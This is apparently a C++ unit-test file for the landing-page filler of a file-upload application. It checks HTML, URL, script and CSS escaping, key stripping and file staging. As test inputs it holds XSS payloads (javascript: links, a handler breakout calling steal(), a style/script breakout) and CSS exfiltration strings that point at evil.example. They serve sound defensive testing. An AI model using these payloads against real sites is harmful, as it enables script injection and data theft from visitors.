#include "TestEnvironment.h"
#include "links/VXLandingPageService.h"
#include "platform/Paths.h"
#include "upload/LandingPageFiller.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QLocale>
#include <QRegularExpression>
#include <gtest/gtest.h>
#include <sys/stat.h>

using namespace sv;

namespace {

const QString kAllPlaceholders = QStringLiteral(
    "<html><head><title>__FILENAME__</title></head><body>"
    "<h1>__FILENAME__</h1><p>__FILESIZE__ __FILETYPE__ __SHAREDATE__ __UNIXSHAREDATE__</p>"
    "<a id=\"download-button\" href=\"__PREVIEWURL__\">__PATH__</a>"
    "<a href='__LANDINGPAGEURL__'>page</a>__PREVIEW__</body></html>");

QString writeFile(const QString& path, const QByteArray& bytes) {
    QFile file(path);
    EXPECT_TRUE(file.open(QIODevice::WriteOnly));
    file.write(bytes);
    return path;
}

QString tempFile(const QString& name, const QByteArray& bytes) {
    return writeFile(QDir::homePath() + QLatin1Char('/') + name, bytes);
}

// A one-page PDF of 200 by 100 points; Poppler rebuilds the missing cross-reference table.
QByteArray onePagePdf() {
    return "%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n"
           "2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n"
           "3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 100]>>endobj\n"
           "trailer<</Root 1 0 R>>\n%%EOF\n";
}

LandingPageInput baseInput(const QString& base, const QString& ext) {
    LandingPageInput in;
    in.templateHtml = kAllPlaceholders;
    in.baseName = base;
    in.extension = ext;
    in.fileToUpload = tempFile(QStringLiteral("upload.bin"), QByteArray(179200, 'x'));
    in.typeIdentifier = QStringLiteral("public.data");
    const QString file = base + QLatin1Char('.') + ext;
    in.path = QStringLiteral("/box/folder/") + file;
    in.landingPageUrl = QStringLiteral("https://example.com/folder");
    in.previewUrl = in.landingPageUrl + QLatin1Char('/') + file;
    in.imageSource = in.path;
    in.mediaSource = in.path;
    in.now = QDateTime::fromMSecsSinceEpoch(1700000000250LL);
    return in;
}

bool hasUnfilledPlaceholder(const QString& page) {
    return page.contains(QRegularExpression(QStringLiteral("__[A-Z]+__")));
}

} // namespace

TEST(LandingPageFiller, FillsEveryPlaceholderWithItsValue) {
    LandingPageInput in = baseInput(QStringLiteral("report"), QStringLiteral("zip"));
    in.templateHtml = QStringLiteral("__FILESIZE__|__FILENAME__|__PATH__|__FILETYPE__|"
                                     "__UNIXSHAREDATE__|__PREVIEWURL__|__LANDINGPAGEURL__|"
                                     "__PREVIEW__|__FILENAME__");
    const QStringList parts = LandingPageFiller::fill(in).split(QLatin1Char('|'));
    ASSERT_EQ(parts.size(), 9);
    EXPECT_EQ(parts[0], QStringLiteral("175 KB"));
    EXPECT_EQ(parts[1], QStringLiteral("report.zip"));
    EXPECT_EQ(parts[2], QStringLiteral("/box/folder/report.zip"));
    EXPECT_EQ(parts[3], QStringLiteral("public.data"));
    EXPECT_EQ(parts[4], QStringLiteral("1700000000.250000"));
    EXPECT_EQ(parts[5], QStringLiteral("https://example.com/folder/report.zip"));
    EXPECT_EQ(parts[6], QStringLiteral("https://example.com/folder"));
    EXPECT_EQ(parts[7], QString()); // a zip has no preview
    EXPECT_EQ(parts[8], parts[1]);

    in.templateHtml = QStringLiteral("<p>no placeholders here: __NOT_OURS__</p>");
    EXPECT_EQ(LandingPageFiller::fill(in), in.templateHtml);
}

TEST(LandingPageFiller, HostileFileNameIsEscapedEverywhere) {
    LandingPageInput in = baseInput(QStringLiteral("x\"><b>"), QStringLiteral("txt"));
    const QString page = LandingPageFiller::fill(in);
    EXPECT_FALSE(page.contains(QStringLiteral("<b>"))) << page.toStdString();
    EXPECT_FALSE(page.contains(QStringLiteral("x\">")));
    EXPECT_TRUE(page.contains(QStringLiteral("<h1>x&quot;&gt;&lt;b&gt;.txt</h1>")));
    // The text frame's source is escaped inside its attribute too.
    EXPECT_TRUE(
        page.contains(QStringLiteral("<iframe src=\"/box/folder/x&quot;&gt;&lt;b&gt;.txt\"")));
    EXPECT_FALSE(hasUnfilledPlaceholder(page));
}

TEST(LandingPageFiller, ValuesAreNotReadAsPlaceholders) {
    // One pass: a name holding placeholder text keeps it as text.
    LandingPageInput in =
        baseInput(QStringLiteral("__PATH__ and __PREVIEW__"), QStringLiteral("zip"));
    in.templateHtml = QStringLiteral("[__FILENAME__][__PATH__]");
    EXPECT_EQ(
        LandingPageFiller::fill(in),
        QStringLiteral("[__PATH__ and __PREVIEW__.zip][/box/folder/__PATH__ and __PREVIEW__.zip]"));
}

TEST(LandingPageFiller, MissingValuesLeaveNoPlaceholderBehind) {
    LandingPageInput in = baseInput(QStringLiteral("a"), QStringLiteral("zip"));
    in.typeIdentifier.clear();
    in.landingPageUrl.clear();
    in.previewUrl.clear();
    in.fileToUpload = QStringLiteral("/nonexistent/file.zip");
    const QString page = LandingPageFiller::fill(in);
    EXPECT_FALSE(hasUnfilledPlaceholder(page)) << page.toStdString();
    EXPECT_TRUE(page.contains(QStringLiteral("href=\"\"")));
}

TEST(LandingPageFiller, NoAddressOnThePageCarriesTheDecryptionKey) {
    const QString key = QStringLiteral("0123456789abcdef0123456789abcdef");
    const QString page = QStringLiteral("https://h/up/report");
    const QString file = page + QStringLiteral("/report.pdf.enc");
    const QString fragment = QStringLiteral("#dec=") + key;
    // However a branch built them: the key at the end, or in the middle of a link made from
    // one that already had it.
    LandingPageInput in = baseInput(QStringLiteral("report"), QStringLiteral("pdf.enc"));
    in.encrypted = true;
    in.templateHtml = QStringLiteral("__PATH__|__PREVIEWURL__|__LANDINGPAGEURL__|__PREVIEW__");
    in.path = page + fragment + QStringLiteral("/report.pdf.enc");
    in.previewUrl = page + fragment + QStringLiteral("/report.pdf.enc");
    in.landingPageUrl = page + fragment;
    in.imageSource = in.mediaSource = in.path;
    const QStringList parts = LandingPageFiller::fill(in).split(QLatin1Char('|'));
    ASSERT_EQ(parts.size(), 4);
    EXPECT_EQ(parts[0], file);
    EXPECT_EQ(parts[1], file);
    EXPECT_EQ(parts[2], page);
    EXPECT_FALSE(parts.join(QString()).contains(key));

    // The same holds for the previews that name the file (a picture uploaded unencrypted with
    // a page whose link a branch got wrong).
    in.encrypted = false;
    in.isImage = true;
    in.extension = QStringLiteral("png");
    in.imageSource = QStringLiteral("https://h/up/shot") + fragment + QStringLiteral("/shot.png");
    EXPECT_FALSE(LandingPageFiller::previewMarkup(in).contains(key));
    EXPECT_EQ(LandingPageFiller::withoutDecryptionKey(QStringLiteral("https://h/a?x=1") + fragment),
              QStringLiteral("https://h/a?x=1"));
}

TEST(LandingPageFiller, LinksKeepOnlyWebOrRelativeForms) {
    struct Case {
        const char* in;
        const char* out;
    } cases[] = {
        {"https://example.com/a b.png", "https://example.com/a b.png"},
        {"HTTP://example.com/x", "HTTP://example.com/x"},
        {"/container/folder/a.png", "/container/folder/a.png"},
        {"a.png", "a.png"},
        {"folder/a:b.png", "folder/a:b.png"},
        {"javascript:alert(1)", "./javascript:alert(1)"},
        {" java\tscript:alert(1)", "./java\tscript:alert(1)"},
        {"data:text/html,<script>", "./data:text/html,<script>"},
        {"Shot12:30.png", "./Shot12:30.png"},
    };
    for (const Case& c : cases)
        EXPECT_EQ(LandingPageFiller::safeUrl(QString::fromUtf8(c.in)), QString::fromUtf8(c.out))
            << c.in;

    LandingPageInput in = baseInput(QStringLiteral("a"), QStringLiteral("png"));
    in.isImage = true;
    in.imageSource = QStringLiteral("javascript:alert('x')");
    EXPECT_EQ(
        LandingPageFiller::previewMarkup(in),
        QStringLiteral("<div class=\"imagePreview\"><img src=\"./javascript:alert(&#39;x&#39;)\" "
                       "alt=\"Preview\" class=\"img-thumbnail\" /></div>"));
}

TEST(LandingPageFiller, PreviewFragmentFollowsTheFilesKind) {
    struct Case {
        const char* ext;
        bool image, encrypted, code;
        const char* expected; // a part of the fragment; "" for no fragment
    } cases[] = {
        {"png.enc", false, true, false, "<div id='encryption-notice'>This file is encrypted"},
        {"JPG", true, false, false, "<img src=\"/box/folder/f.JPG\" alt=\"Preview\""},
        {"txt", false, false, false, "<iframe src=\"/box/folder/f.txt\""},
        {"TXT", false, false, false, ""},
        {"MP4", false, false, false, "<source src=\"/box/folder/f.MP4\" type=\"video/MP4\">"},
        {"webm", false, false, false, "type=\"video/webm\""},
        {"MOV", false, false, false, "<source src=\"/box/folder/f.MOV\" type=\"video/mp4\">"},
        {"mp3", false, false, false,
         "<audio controls><source src=\"/box/folder/f.mp3\" type=\"audio/mp3\">"},
        {"MP3", false, false, false, ""},
        {"WAV", false, false, false, ""},
        {"py", false, false, true, "<div class=\"imagePreview\"><pre><code>"},
        {"json", false, false, false, ""},
        {"zip", false, false, false, ""},
    };
    for (const Case& c : cases) {
        LandingPageInput in = baseInput(QStringLiteral("f"), QString::fromUtf8(c.ext));
        in.isImage = c.image;
        in.encrypted = c.encrypted;
        in.codePreview = c.code;
        in.codePreviewHtml = QStringLiteral("<pre><code>x &lt; y</code></pre>");
        const QString fragment = LandingPageFiller::previewMarkup(in);
        if (*c.expected)
            EXPECT_TRUE(fragment.contains(QString::fromUtf8(c.expected)))
                << c.ext << ": " << fragment.toStdString();
        else
            EXPECT_TRUE(fragment.isEmpty()) << c.ext << ": " << fragment.toStdString();
        const QString page = LandingPageFiller::fill(in);
        EXPECT_FALSE(hasUnfilledPlaceholder(page)) << c.ext;
    }
    // The older SCP connections take audio in any case; a family without audio takes none.
    LandingPageInput in = baseInput(QStringLiteral("f"), QStringLiteral("MP3"));
    in.audioAnyCase = true;
    EXPECT_TRUE(
        LandingPageFiller::previewMarkup(in).contains(QStringLiteral("type=\"audio/MP3\"")));
    in.audioPreview = false;
    EXPECT_TRUE(LandingPageFiller::previewMarkup(in).isEmpty());
}

TEST(LandingPageFiller, PdfPreviewIsAnEmbeddedFirstPage) {
    LandingPageInput in = baseInput(QStringLiteral("doc"), QStringLiteral("pdf"));
    in.previewSource = tempFile(QStringLiteral("doc.pdf"), onePagePdf());
    const QString fragment = LandingPageFiller::previewMarkup(in);
    EXPECT_TRUE(fragment.startsWith(
        QStringLiteral("<div class=\"imagePreview\"><img src=\"data:image/jpeg;base64,/9j/")))
        << fragment.left(120).toStdString();

    // An encrypted PDF shows the notice; a broken one shows nothing and leaves no placeholder.
    in.encrypted = true;
    EXPECT_TRUE(LandingPageFiller::previewMarkup(in).contains(QStringLiteral("encryption-notice")));
    in.encrypted = false;
    in.previewSource = tempFile(QStringLiteral("broken.pdf"), "not a pdf");
    EXPECT_TRUE(LandingPageFiller::previewMarkup(in).isEmpty());
    EXPECT_FALSE(hasUnfilledPlaceholder(LandingPageFiller::fill(in)));
}

TEST(LandingPageFiller, ByteCountsUseBinaryUnits) {
    EXPECT_EQ(LandingPageFiller::formatByteCount(0), QStringLiteral("Zero KB"));
    EXPECT_EQ(LandingPageFiller::formatByteCount(1), QStringLiteral("1 byte"));
    EXPECT_EQ(LandingPageFiller::formatByteCount(512), QStringLiteral("512 bytes"));
    EXPECT_EQ(LandingPageFiller::formatByteCount(179200), QStringLiteral("175 KB"));
    EXPECT_EQ(LandingPageFiller::formatByteCount(1572864), QStringLiteral("1.5 MB"));
    EXPECT_EQ(LandingPageFiller::formatByteCount(2147483648LL), QStringLiteral("2 GB"));
}

TEST(LandingPageFiller, StagesTheFileAndThePage) {
    const QString source = tempFile(QStringLiteral("source.txt"), "hello");
    auto staged =
        LandingPageFiller::stage(QStringLiteral("<p>é</p>"), source, QStringLiteral("Folder"),
                                 QStringLiteral("name"), QStringLiteral("txt"));
    ASSERT_TRUE(staged.ok()) << staged.error().message.toStdString();
    const QString support = *paths::stagingFolder();
    EXPECT_TRUE(staged->folder.endsWith(QStringLiteral("/Folder/")));
    EXPECT_TRUE(paths::isInside(staged->folder, support));
    QFile copy(staged->filePath);
    ASSERT_TRUE(copy.open(QIODevice::ReadOnly));
    EXPECT_EQ(copy.readAll(), QByteArray("hello"));
    struct stat st {};
    ASSERT_EQ(::stat(QFile::encodeName(staged->filePath).constData(), &st), 0);
    EXPECT_EQ(st.st_mode & 07777, 0600u);
    QFile page(staged->folder + QStringLiteral("index.html"));
    ASSERT_TRUE(page.open(QIODevice::ReadOnly));
    EXPECT_EQ(QString::fromUtf8(page.readAll()), QStringLiteral("<p>é</p>"));

    // A stale copy of the same name is replaced.
    writeFile(staged->filePath, "stale");
    const QString other = tempFile(QStringLiteral("other.txt"), "fresh");
    auto again = LandingPageFiller::stage(QStringLiteral("x"), other, QStringLiteral("Folder"),
                                          QStringLiteral("name"), QStringLiteral("txt"));
    ASSERT_TRUE(again.ok());
    QFile fresh(again->filePath);
    ASSERT_TRUE(fresh.open(QIODevice::ReadOnly));
    EXPECT_EQ(fresh.readAll(), QByteArray("fresh"));
}

TEST(LandingPageFiller, StagingFailuresCarryTheirAlerts) {
    const QString source = tempFile(QStringLiteral("source.txt"), "hello");
    auto escape = LandingPageFiller::stage(QStringLiteral("x"), source, QStringLiteral(".."),
                                           QStringLiteral("name"), QStringLiteral("txt"));
    ASSERT_FALSE(escape.ok());
    EXPECT_EQ(escape.error().message, QStringLiteral("Unable to create temporary folder"));
    // The folder alert's text: the service's own, or the one a branch words it with.
    const struct {
        QString given, shown;
    } folderTexts[] = {
        {{},
         "Please disable upload landing pages to work around this error, or reinstall Skyvessel. "
         "Most probably, a reboot will fix this issue. (Error: Sandbox denied access to "
         "temoporary folder.)"},
        {LandingPageFiller::branchFolderNotCreatedText(),
         "Please disable upload landing pages to work around this error, or reinstall Skyvessel. "
         "(Error: Sandbox denied access to temoporary folder.)"},
    };
    for (const auto& t : folderTexts) {
        auto refused =
            LandingPageFiller::stage(QStringLiteral("x"), source, QStringLiteral(".."),
                                     QStringLiteral("name"), QStringLiteral("txt"), t.given);
        ASSERT_FALSE(refused.ok());
        EXPECT_EQ(refused.error().info.value(QStringLiteral("informativeText")).toString(),
                  t.shown);
    }

    auto missing =
        LandingPageFiller::stage(QStringLiteral("x"), QStringLiteral("/nonexistent/f"),
                                 QStringLiteral("F2"), QStringLiteral("n"), QStringLiteral("txt"));
    ASSERT_FALSE(missing.ok());
    EXPECT_EQ(missing.error().message, QStringLiteral("Unable to copy file to temporary folder"));
    EXPECT_FALSE(
        missing.error().info.value(QStringLiteral("informativeText")).toString().isEmpty());
}

TEST(LandingPageFiller, CodeHighlighterIsInlinedNotFetched) {
    const QString markup = VXLandingPageService::codeHighlightMarkup();
    if (!QFileInfo::exists(QStringLiteral("/usr/share/javascript/highlight.js/highlight.min.js"))) {
        EXPECT_TRUE(markup.isEmpty());
        GTEST_SKIP() << "highlight.js package not installed";
    }
    EXPECT_FALSE(markup.contains(QStringLiteral("src=")));
    EXPECT_FALSE(markup.contains(QStringLiteral("href=")));
    EXPECT_TRUE(markup.contains(QStringLiteral("hljs")));
    // Only the three elements end: the inlined texts cannot close them early.
    EXPECT_EQ(markup.count(QStringLiteral("</script>")), 2);
    EXPECT_EQ(markup.count(QStringLiteral("</style>")), 1);
}

// Each value is escaped for the place it lands in: text, an attribute's value quoted or not,
// a link, a script handler, the inside of a tag, a style attribute or sheet.
TEST(LandingPageFiller, ValuesAreEscapedForThePlaceTheyLandIn) {
    const struct {
        const char* page;
        const char* name; // the file's name
        const char* filled;
    } cases[] = {
        {"<p>__FILENAME__</p>", "a<b>&\"'", "<p>a&lt;b&gt;&amp;&quot;&#39;</p>"},
        {"<p title=\"__FILENAME__\">", "a\"b", "<p title=\"a&quot;b\">"},
        {"<p title=__FILENAME__>", "a onclick=alert(1)", "<p title=a&#32;onclick&#61;alert(1)>"},
        {"<a href=\"__FILENAME__\">", "javascript:alert(1)",
         "<a href=\"javascript%3Aalert%281%29\">"},
        {"<a href=\"java__FILENAME__\">", "script:alert(1)",
         "<a href=\"javascript%3Aalert%281%29\">"},
        {"<a href=\"mailto:me@example.com?subject=__FILENAME__\">", "a b&c",
         "<a href=\"mailto:me@example.com?subject=a%20b%26c\">"},
        {"<a href=\"__FILENAME__\" download=\"__FILENAME__\">", "a b.txt",
         "<a href=\"a%20b.txt\" download=\"a b.txt\">"},
        {"<button onclick=\"alert('__FILENAME__')\">", "');steal();('",
         "<button "
         "onclick=\"alert('\\u0027\\u0029\\u003bsteal\\u0028\\u0029\\u003b\\u0028\\u0027')\">"},
        {"<p __FILENAME__>", "x onclick=alert(1)", "<p xonclickalert1>"},
        {"<p style=\"content:'__FILENAME__'\">",
         "');background:image-set('//evil.example/x' 1x);('",
         "<p style=\"content:'\\27 \\29 \\3b background\\3a image-set\\28 \\27 \\2f \\2f "
         "evil\\2e example\\2f x\\27 \\20 1x\\29 \\3b \\28 \\27 '\">"},
        {"<style>a::after{content:\"__FILENAME__\"}</style>", "\"}</style><script>x()</script>",
         "<style>a::after{content:\"\\22 \\7d \\3c \\2f style\\3e \\3c script\\3e x\\28 \\29 "
         "\\3c \\2f script\\3e \"}</style>"},
        {"<title>__FILENAME__</title><textarea>__FILENAME__</textarea>", "</title>",
         "<title>&lt;/title&gt;</title><textarea>&lt;/title&gt;</textarea>"},
        {"<!-- __FILENAME__ -->", "--><b>", "<!-- --&gt;&lt;b&gt; -->"},
    };
    for (const auto& c : cases) {
        LandingPageInput in = baseInput(QStringLiteral("ignored"), QStringLiteral("zip"));
        in.fileName = QString::fromUtf8(c.name);
        in.templateHtml = QString::fromUtf8(c.page);
        EXPECT_EQ(LandingPageFiller::fill(in), QString::fromUtf8(c.filled)) << c.page;
    }
}

// The page's style is judged once its placeholders are filled: a link that a placeholder puts
// into url(…) is dropped unless it stays on the page's own site, and whatever the design's
// style could load from elsewhere goes too.
TEST(LandingPageFiller, TheFilledStyleLoadsNothingFromElsewhere) {
    LandingPageInput in = baseInput(QStringLiteral("shot"), QStringLiteral("zip"));
    in.path = QStringLiteral("/box/shot.zip");
    const struct {
        const char* page;
        const char* filled;
    } cases[] = {
        {"<style>a{color:red;background:url(__LANDINGPAGEURL__/bg.png)}</style>",
         "<style>a{color:red;}</style>"},
        {"<style>a{background:url('__PREVIEWURL__')}</style>", "<style>a{}</style>"},
        {"<style>a{background:url(__PATH__)}</style>",
         "<style>a{background:url(\\2f box\\2f shot\\2e zip)}</style>"},
        {"<div style=\"color:red;background:url(&quot;__LANDINGPAGEURL__&quot;)\">",
         "<div style=\"color:red;\">"},
        {"<style>a{background-image:image-set('https://evil.example/css?u=__PATH__' 1x)}</style>",
         "<style>a{}</style>"},
        {"<div style=\"background-image:image-set(&quot;http://evil.example/leak?path=__PATH__&amp;"
         "page=__LANDINGPAGEURL__&quot; 1x)\">x</div>",
         "<div style=\"\">x</div>"},
        {"<div style='width:1px;background:-webkit-image-set(url(//evil.example/x) 1x)'>",
         "<div style='width:1px;'>"},
        {"<style>@import url(https://evil.example/s.css);a{color:red}</style>",
         "<style>a{color:red}</style>"},
        // A reference this filler does not decode could hide a fetch: the attribute is emptied.
        {"<div style=\"background:image-set&lpar;'//evil.example/x' 1x)\">", "<div style=\"\">"},
        // Inside svg a sheet's references are decoded: one holding any goes whole.
        {"<svg><style>a{background:image-set&#40;'//evil.example/x' 1x)}</style></svg>",
         "<svg><style></style></svg>"},
    };
    for (const auto& c : cases) {
        in.templateHtml = QString::fromUtf8(c.page);
        EXPECT_EQ(LandingPageFiller::fill(in), QString::fromUtf8(c.filled)) << c.page;
    }
}

// The built-in designs are filled as they always were: each placeholder replaced by its
// escaped value and nothing else of the page touched, byte for byte.
TEST(LandingPageFiller, BuiltInDesignsAreFilledByteForByte) {
    LandingPageInput in = baseInput(QStringLiteral("Q&A \"draft\""), QStringLiteral("txt"));
    in.previewUrl = QStringLiteral("https://example.com/f/Q&A \"draft\".txt");
    in.landingPageUrl = QStringLiteral("https://example.com/f/");
    QStringList designs{VXLandingPageService::blankTemplate()};
    for (qint64 type = 1; type <= 15; ++type)
        designs << VXLandingPageService::htmlForTemplate(type);
    const QString size = LandingPageFiller::formatByteCount(QFileInfo(in.fileToUpload).size());
    const QString date = QLocale::system().toString(*in.now, QLocale::LongFormat);
    const QList<std::pair<QString, QString>> values{
        {QStringLiteral("__FILESIZE__"), size},
        {QStringLiteral("__FILENAME__"), QStringLiteral("Q&amp;A &quot;draft&quot;.txt")},
        {QStringLiteral("__PATH__"), QStringLiteral("/box/folder/Q&amp;A &quot;draft&quot;.txt")},
        {QStringLiteral("__FILETYPE__"), QStringLiteral("public.data")},
        {QStringLiteral("__UNIXSHAREDATE__"), QStringLiteral("1700000000.250000")},
        {QStringLiteral("__SHAREDATE__"), LandingPageFiller::escapeHtml(date)},
        {QStringLiteral("__PREVIEWURL__"),
         QStringLiteral("https://example.com/f/Q&amp;A &quot;draft&quot;.txt")},
        {QStringLiteral("__LANDINGPAGEURL__"), QStringLiteral("https://example.com/f/")},
        {QStringLiteral("__PREVIEW__"), LandingPageFiller::previewMarkup(in)},
    };
    for (const QString& design : designs) {
        ASSERT_FALSE(design.isEmpty());
        QString expected = design;
        for (const auto& [placeholder, value] : values)
            expected.replace(placeholder, value);
        in.templateHtml = design;
        EXPECT_EQ(LandingPageFiller::fill(in), expected) << design.left(300).toStdString();
    }
}
